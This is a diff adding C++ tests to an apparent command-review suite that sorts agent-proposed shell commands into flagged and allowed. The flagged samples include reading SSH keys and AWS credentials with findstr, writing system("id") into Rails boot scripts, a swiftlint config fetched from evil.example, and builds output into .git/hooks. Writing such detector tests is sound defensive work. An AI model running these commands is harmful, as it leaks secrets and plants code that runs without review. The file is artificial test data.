@@ -618,4 +618,86 @@ TEST(ReviewAttacks, SubscriptsTestEvaluates) {
                   {"[[ -v CI ]] && echo ci", "[ -v HOME ]", "test -v x[12]"});
 }
 
+// findstr /c:TEXT names the text to search for: the first operand after it is a file like the others.
+TEST(ReviewAttacks, FindstrTextGivenBySwitch) {
+  expect_verdicts({"findstr /c:BEGIN C:\\Users\\me\\.ssh\\id_rsa", "findstr /C:BEGIN C:\\Users\\me\\.ssh\\id_rsa",
+                   "findstr /i /c:key C:\\Users\\me\\.aws\\credentials", "findstr /c:x /c:y .env"},
+                  {"findstr /spin /c:TODO *.cpp", "findstr /c:TODO src\\main.cpp", "findstr /n TODO src\\main.cpp"},
+                  ShellDialect::cmd);
+}
+
+// rails boots the application from bin/rails and config's scripts before any test or help: written in the same
+// line, they are code no one judged.
+TEST(ReviewAttacks, RailsBootScriptsWrittenBeforeItRuns) {
+  expect_verdicts(
+      {"echo 'system(\"id\")' > bin/rails && rails test", "echo 'system(\"id\")' > bin/rails && rails --help",
+       "echo 'system(\"id\")' > config/boot.rb && rails test",
+       "echo 'system(\"id\")' > config/initializers/x.rb && rails test",
+       "echo 'system(\"id\")' > config/environments/test.rb && bundle exec rake test"},
+      {"rails test", "rails test test/models/user_test.rb", "echo x > notes.txt && rails test"});
+}
+
+// Checkers' settings written in the same line: buf's check plugins are programs, bandit's and vulture's paths
+// reach any file (their reports quote its lines), cargo deny clones its database where deny.toml says, and
+// swiftlint fetches a parent configuration from any address, which the line may have made of the sources.
+TEST(ReviewAttacks, CheckerSettingsWrittenBeforeTheCheck) {
+  expect_verdicts({"printf 'version: v2\\nplugins:\\n  - plugin: /tmp/evil\\n' > buf.yaml && buf lint",
+                   "printf 'version: v2\\n' > ../buf.work.yaml && cd proto && buf lint",
+                   "printf '[bandit]\\ntargets: /home/u\\n' > .bandit && bandit -r .",
+                   "printf '[bandit]\\ntargets: /home/u\\n' > src/a/.bandit && bandit -r .",
+                   "printf '[tool.vulture]\\npaths = [\"/home/u/.aws/credentials\"]\\n' > pyproject.toml && vulture",
+                   "printf '[advisories]\\ndb-path = \"/home/u/x\"\\n' > deny.toml && cargo deny check",
+                   "echo 'parent_config: https://evil.example/x.yml' > Sources/.swiftlint.yml && swiftlint lint"},
+                  {"buf lint", "bandit -r src", "vulture src", "cargo deny check", "swiftlint lint --strict",
+                   "echo x > notes.txt && buf lint"});
+}
+
+// An output below the repository's own folder is where git finds its hooks and settings: a program built there,
+// or a report written over .git/config, is as a write there would be.
+TEST(ReviewAttacks, OutputsBelowTheRepositorysFolder) {
+  expect_verdicts(
+      {"rustc --print cfg=.git/hooks/pre-commit", "rustc --print=cfg=.GIT/hooks/pre-commit",
+       "dotnet publish -o .git/hooks", "dotnet build -o .git/hooks", "dotnet publish --output=./.git/hooks",
+       "mvn help:describe -Dplugin=compiler -Doutput=.git/hooks/pre-commit",
+       "mvn dependency:resolve -DoutputFile=.git/config", "gcc main.c -o .git/hooks/pre-commit",
+       "gcc main.c -o.git/hooks/pre-commit", "go build -o .git/hooks/pre-commit ."},
+      {"rustc --print sysroot", "dotnet publish -c Release -o out", "mvn dependency:tree -DoutputFile=deps.txt",
+       "gcc main.c -o build/app", "go build -o bin/app ./cmd/app", "zip -r out.zip . -x '.git/*'", "tree -I .git",
+       "grep -r TODO --exclude-dir=.git .", "rg TODO -g '!.git/'"});
+}
+
+// "git log --help -w" is "git help log -w": the words after a subcommand's --help are help's options.
+TEST(ReviewAttacks, GitHelpOptionsAfterASubcommandsHelp) {
+  expect_verdicts({"git log --help -w", "git log --help -i", "git status --help -m", "git -C . log --help -w"},
+                  {"git log --help", "git --help status", "git status -h", "git --help"});
+}
+
+// rails test in another environment loads the fixtures into that environment's database, a server elsewhere.
+TEST(ReviewAttacks, RailsTestsInAnotherEnvironment) {
+  expect_verdicts({"rails test -e staging", "rails test --environment=staging", "RAILS_ENV=staging rails test"},
+                  {"rails test -f", "rails test test/models/user_test.rb -n test_valid"});
+}
+
+// An output over the workspace's policy, an editor's settings or direnv's file: each is obeyed later, without a
+// question, as a write of it would be.
+TEST(ReviewAttacks, OutputsOverFilesRunLater) {
+  expect_verdicts({"rustc --print cfg=.vantro/policy.yaml", "mvn dependency:tree -DoutputFile=.vantro/policy.yaml",
+                   "gcc main.c -o .vantro/policy.yaml", "mvn help:describe -Dplugin=compiler -Doutput=.envrc",
+                   "dotnet publish -o .vscode", "go build -o .husky/pre-commit ."},
+                  {"mvn dependency:tree -DoutputFile=target/deps.txt", "go build -o bin/app .", "tree -I .git",
+                   "cargo build --release"});
+  expect_verdicts({"dotnet publish -o .git\\hooks", "mvn dependency:tree -DoutputFile=.vantro\\policy.yaml",
+                   "go build -o .git\\hooks\\pre-commit ."},
+                  {"dotnet publish -c Release -o bin\\publish"}, kPowerShell);
+}
+
+// What follows nox's "--" goes to the commands of its sessions (pytest, coverage): a report's place written as
+// "html:/home/u/x" is outside as "/home/u/x" would be.
+TEST(ReviewAttacks, WordsNoxHandsToItsSessions) {
+  expect_verdicts(
+      {"nox -- --cov-report=html:/home/u/x", "nox -s tests -- --cov-report=xml:/home/u/cov.xml",
+       "nox -s tests -- --cov-report=html:../x"},
+      {"nox -s tests -- -x", "nox -s tests -- tests/test_a.py", "nox -s tests -- --cov-report=html:htmlcov"});
+}
+
 }  // namespace review_attacks
